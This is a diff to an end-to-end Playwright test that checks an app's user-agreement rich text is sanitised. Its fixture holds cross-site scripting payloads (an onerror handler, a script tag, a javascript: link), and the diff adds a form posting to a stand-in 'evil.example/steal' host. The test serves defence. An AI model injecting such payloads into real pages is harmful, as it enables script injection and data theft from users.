@@ -45,7 +45,8 @@ test('the service rich text is sanitised before it shows', async ({ page }) => {
     data: {
       docType: 'user_agreement',
       title: '测试协议',
-      contentRich: '<p id="body">正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">点我</a>',
+      contentRich: '<p id="body">正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">点我</a>' +
+        '<form action="https://evil.example/steal"><input name="q" value="1"><button>提交</button></form>',
     },
   });
   await page.goto('/#/pages-sub/my/legal-text?type=user_agreement');
@@ -55,4 +56,12 @@ test('the service rich text is sanitised before it shows', async ({ page }) => {
   await topPage(page).getByText('点我').click();
   await expect(page.getByText('链接无效')).toBeVisible();
   expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
+  // A form in the text does not take the app to its action address.
+  const left = page.waitForRequest((r) => r.url().includes('evil.example'), { timeout: 1500 }).then(
+    () => true,
+    () => false,
+  );
+  await topPage(page).getByRole('button', { name: '提交' }).click();
+  expect(await left).toBe(false);
+  await expect(topPage(page)).toHaveAttribute('data-route', 'pages-sub/my/legal-text');
 });
